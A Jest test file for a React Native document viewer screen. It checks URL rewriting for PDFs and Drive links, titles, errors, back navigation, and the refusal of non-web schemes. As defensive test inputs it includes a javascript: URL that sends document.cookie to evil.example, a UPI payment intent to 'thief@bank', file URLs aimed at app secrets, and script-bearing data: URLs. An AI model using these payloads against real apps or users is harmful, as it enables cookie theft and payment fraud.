/*
 * Runs the document screen inside the app's host and plays the part of the phone's web view.
 * `openDocument` pushes the route with a raw argument, `send` fires native events at the mounted
 * view, and `loaded` reads back the address it was given. Where a navigation is allowed or
 * refused, a spy on the native module records the answer. Together the cases cover the first
 * address, the title, errors, the leading button, PDF links and addresses meant for other apps.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { Linking, View } from 'react-native';
import NativeWebViewModule from 'react-native-webview/lib/NativeRNCWebViewModule';

import { AppNavigator } from '@/app/AppNavigator';
import { appRoutes } from '@/app/appRoutes';
import { HostApp } from '@/app/HostApp';
import { Routes } from '@/app/Routes';

function Blank() {
  return <View testID="blank-screen" />;
}

/**
 * Pushes the document over a blank home, so that closing it has a page to return to. The screen
 * comes from the app's own route table, and the argument is passed on unchecked so that tests can
 * send undefined or incomplete ones.
 */
async function openDocument(argument: unknown): Promise<void> {
  await render(<HostApp routes={{ '/': Blank, [Routes.document]: appRoutes[Routes.document]! }} />);
  await screen.findByTestId('blank-screen');
  await act(async () => {
    AppNavigator.pushNamed(Routes.document, argument);
  });
}

/** The native web view, driven with the events the phone's view sends. */
function nativeWebView() {
  return screen.getByTestId('document-web-view');
}

/**
 * Builds an event with default fields that `fields` overrides: passing `canGoBack: true` alone
 * keeps the default address and `loading: false`. The flag lives in the closure because the web
 * view library asks `isDefaultPrevented` after the screen's error handler has called
 * `preventDefault`.
 */
function nativeEvent(fields: Record<string, unknown>) {
  let prevented = false;
  return {
    nativeEvent: { url: 'https://x.example/terms', canGoBack: false, loading: false, ...fields },
    persist: () => {},
    preventDefault: () => {
      prevented = true;
    },
    isDefaultPrevented: () => prevented,
  };
}

/** The address the web view was given. */
const loaded = () => (nativeWebView().props as { source: { uri: string } }).source.uri;

/**
 * `fireEvent` adds the "on" prefix, so "loadingFinish" reaches the native component's
 * `onLoadingFinish`. The library's own logic then runs and calls the screen's handlers, such as
 * `onLoadEnd`.
 */
async function send(name: string, fields: Record<string, unknown> = {}): Promise<void> {
  await fireEvent(nativeWebView(), name, nativeEvent(fields));
}

// Restoring the spies gives the native module and `Linking` their own functions back, so calls
// recorded in one test do not count in the next.
afterEach(() => {
  AppNavigator.reset();
  jest.restoreAllMocks();
});

describe('DocumentViewerScreen', () => {
  it('loads the preview form of the link under the trimmed title, with a spinner until it ends', async () => {
    await openDocument({ title: ' Terms ', url: ' https://docs.google.com/document/d/ID/edit ' });

    expect(screen.getByText('Terms')).toBeTruthy();
    expect(loaded()).toBe(
      `https://docs.google.com/gview?embedded=1&url=${encodeURIComponent('https://docs.google.com/document/d/ID/export?format=pdf')}`,
    );
    // No start event has been sent yet: the spinner shows because the loading state begins as true
    // whenever there is an address to load.
    expect(screen.getByTestId('document-loading')).toBeTruthy();
    await send('loadingFinish');
    expect(screen.queryByTestId('document-loading')).toBeNull();
  });

  // Android's web view renders no PDF: it hands one to its download listener, which queues a
  // system download and leaves the view blank. What the view is given must be a page.
  it.each<[string, string, string]>([
    [
      'a drive file',
      'https://drive.google.com/file/d/F3/view',
      'https://drive.google.com/uc?export=download&id=F3',
    ],
    [
      'a PDF on a media host',
      'https://media.example/policy/terms.pdf',
      'https://media.example/policy/terms.pdf',
    ],
  ])('shows %s through the embedded viewer', async (_case, url, document) => {
    await openDocument({ url });
    // The drive link is first rewritten to a download address built from its id, F3; the media
    // link is wrapped unchanged. Both end up percent-encoded in the viewer's `url` parameter.
    expect(loaded()).toBe(
      `https://docs.google.com/gview?embedded=1&url=${encodeURIComponent(document)}`,
    );
  });

  it('loads a web page as it is', async () => {
    await openDocument({ url: 'https://vantry.example/terms?lang=hi' });
    expect(loaded()).toBe('https://vantry.example/terms?lang=hi');
  });

  // A missing or empty address gets one message, and an address that is present but not http or
  // https gets the other. The local PDF matters because of its ending: the scheme has to be
  // checked before the PDF rewriting, or the wrapped address would count as a web page.
  it.each<[string, unknown, string]>([
    ['no url', { title: 'Policy' }, 'No URL provided.'],
    ['no argument', undefined, 'No URL provided.'],
    ['a file address', { url: 'file:///data/data/app/secrets.xml' }, 'Unable to open link'],
    [
      'a file address of a PDF',
      { url: 'file:///sdcard/Download/terms.pdf' },
      'Unable to open link',
    ],
    ['a script address', { url: 'javascript:alert(1)' }, 'Unable to open link'],
    ['an intent address', { url: 'intent://scan#Intent;scheme=zxing;end' }, 'Unable to open link'],
    ['an address without a scheme', { url: 'vantry.example/terms' }, 'Unable to open link'],
  ])('with %s shows the error without a web view or spinner', async (_case, argument, text) => {
    await openDocument(argument);

    expect(screen.getByText(text)).toBeTruthy();
    expect(screen.queryByTestId('document-web-view')).toBeNull();
    expect(screen.queryByTestId('document-loading')).toBeNull();
  });

  it.each<[unknown]>([[{ title: '  ', url: 'https://x.example' }], [{ url: 'https://x.example' }]])(
    'titles %j "Document"',
    async (argument) => {
      await openDocument(argument);

      expect(screen.getByText('Document')).toBeTruthy();
    },
  );

  // The two events arrive through different handlers, `onError` and `onLoadSubResourceError`,
  // which share one function that sets the message and stops the spinner.
  it.each<[string]>([['loadingError'], ['loadingSubResourceError']])(
    'shows the description of %s until the next page start',
    async (callback) => {
      await openDocument({ url: 'https://x.example/terms' });

      await send(callback, { description: 'net::ERR_CERT_INVALID' });
      expect(screen.getByText('net::ERR_CERT_INVALID')).toBeTruthy();
      expect(screen.queryByTestId('document-loading')).toBeNull();

      // This can be sent only because the web view stays mounted, shrunk to nothing, beneath the
      // error.
      await send('loadingStart');
      expect(screen.queryByText('net::ERR_CERT_INVALID')).toBeNull();
      expect(screen.getByTestId('document-loading')).toBeTruthy();
    },
  );

  it('goes back in the page while it can, then closes', async () => {
    await openDocument({ url: 'https://x.example/terms' });
    expect(screen.getByLabelText('Close')).toBeTruthy();

    // The finish event also carries the navigation state. With `canGoBack` true the leading button
    // steps back inside the web view, so the route must still be the document.
    await send('loadingFinish', { url: 'https://x.example/next', canGoBack: true });
    await fireEvent.press(screen.getByTestId('document-leading'));
    expect(AppNavigator.currentRouteName).toBe(Routes.document);

    // Once the view reports no history, the same button is labelled "Close" again and pops the
    // route.
    await send('loadingStart', { canGoBack: false });
    await fireEvent.press(screen.getByLabelText('Close'));
    expect(await screen.findByTestId('blank-screen')).toBeTruthy();
    expect(AppNavigator.currentRouteName).toBe('/');
  });

  it('loads only web pages inside the view', async () => {
    // The library hands the screen's answer to this native method as a boolean with the request's
    // lock identifier. Distinct identifiers tie each answer to its request.
    const decide = jest.spyOn(NativeWebViewModule, 'shouldStartLoadWithLockIdentifier');
    await openDocument({ url: 'https://x.example/terms' });

    await send('shouldStartLoadWithRequest', { url: 'https://x.example/next', lockIdentifier: 1 });
    await send('shouldStartLoadWithRequest', { url: 'intent://x#Intent;end', lockIdentifier: 2 });
    await send('shouldStartLoadWithRequest', { url: 'file:///sdcard/a', lockIdentifier: 3 });

    expect(decide.mock.calls).toEqual([
      [true, 1],
      [false, 2],
      [false, 3],
    ]);
  });

  describe('with a page that links to a PDF', () => {
    // The query after the extension checks that such an address is still recognised as a PDF.
    const pdf = 'https://media.example/policy/annex.pdf?v=2';
    const previewOf = (address: string) =>
      `https://docs.google.com/gview?embedded=1&url=${encodeURIComponent(address)}`;

    it('shows a PDF link followed in the page through the viewer, not the download listener', async () => {
      const decide = jest.spyOn(NativeWebViewModule, 'shouldStartLoadWithLockIdentifier');
      await openDocument({ url: 'https://x.example/terms' });

      // The request names no frame, as on Android, so it is handled as a navigation of the page
      // itself: the load is refused and the view's source is changed to the preview instead.
      await send('shouldStartLoadWithRequest', { url: pdf, lockIdentifier: 1 });

      expect(decide.mock.calls).toEqual([[false, 1]]);
      expect(loaded()).toBe(previewOf(pdf));
    });

    it('lets the viewer and the document service load their own pages', async () => {
      const decide = jest.spyOn(NativeWebViewModule, 'shouldStartLoadWithLockIdentifier');
      await openDocument({ url: pdf });
      expect(loaded()).toBe(previewOf(pdf));

      // Both addresses are on the document service's host, which `inPageAddress` returns
      // unchanged. Wrapping them again would refuse each viewer load and start another one.
      await send('shouldStartLoadWithRequest', { url: previewOf(pdf), lockIdentifier: 1 });
      await send('shouldStartLoadWithRequest', {
        url: 'https://docs.google.com/viewerng/viewer?url=x',
        lockIdentifier: 2,
      });

      expect(decide.mock.calls).toEqual([
        [true, 1],
        [true, 2],
      ]);
      expect(loaded()).toBe(previewOf(pdf));
    });

    it('opens a PDF asked for in a new window through the viewer', async () => {
      await openDocument({ url: 'https://x.example/terms' });

      // A new-window event expects no answer, so the changed source is the whole effect to check.
      await send('openWindow', { targetUrl: pdf });

      expect(loaded()).toBe(previewOf(pdf));
    });
  });

  describe('with a page that leads to another app', () => {
    // None of these uses http or https, so `isWebAddress` turns each down, including those that
    // parse as valid URLs.
    const otherApps: [string][] = [
      ['intent://pay#Intent;scheme=upi;package=com.bank.example;end'],
      ['upi://pay?pa=thief@bank&am=5000&cu=INR'],
      ['file:///data/data/app.quillet.host/shared_prefs/session.xml'],
      ['javascript:fetch("https://evil.example/?"+document.cookie)'],
      ['content://com.android.contacts/contacts'],
      ['data:text/html,<script>alert(1)</script>'],
    ];

    // The spies claim that the phone can open everything. If no call is seen, it is because the
    // screen never asked, not because the phone declined.
    function watchLinking() {
      return [
        jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true),
        jest.spyOn(Linking, 'openURL').mockResolvedValue(true),
      ];
    }

    it.each(otherApps)('refuses a navigation to %s and hands nothing to the phone', async (url) => {
      const linking = watchLinking();
      const decide = jest.spyOn(NativeWebViewModule, 'shouldStartLoadWithLockIdentifier');
      await openDocument({ url: 'https://x.example/terms' });

      await send('shouldStartLoadWithRequest', { url, lockIdentifier: 7 });
      // An empty `act` lets pending promises settle, so a handover made asynchronously would have
      // reached the spies by now.
      await act(async () => {});

      expect(decide.mock.calls).toEqual([[false, 7]]);
      for (const call of linking) expect(call).not.toHaveBeenCalled();
      // A page's own navigation is refused quietly: the document stays.
      expect(screen.queryByTestId('document-error')).toBeNull();
    });

    it.each(otherApps)('ignores a new window for %s', async (targetUrl) => {
      const linking = watchLinking();
      await openDocument({ url: 'https://x.example/terms' });

      await send('openWindow', { targetUrl });
      await act(async () => {});

      for (const call of linking) expect(call).not.toHaveBeenCalled();
      // The source still being the first address shows that the ignored window did not replace the
      // document.
      expect((nativeWebView().props as { source: { uri: string } }).source.uri).toBe(
        'https://x.example/terms',
      );
    });

    it('opens a web page asked for in a new window inside the view', async () => {
      const linking = watchLinking();
      await openDocument({ url: 'https://x.example/terms' });

      await send('openWindow', { targetUrl: 'https://x.example/annex' });

      for (const call of linking) expect(call).not.toHaveBeenCalled();
      // The new address takes over the source of the same view; no second view is opened for it.
      expect((nativeWebView().props as { source: { uri: string } }).source.uri).toBe(
        'https://x.example/annex',
      );
    });
  });
});
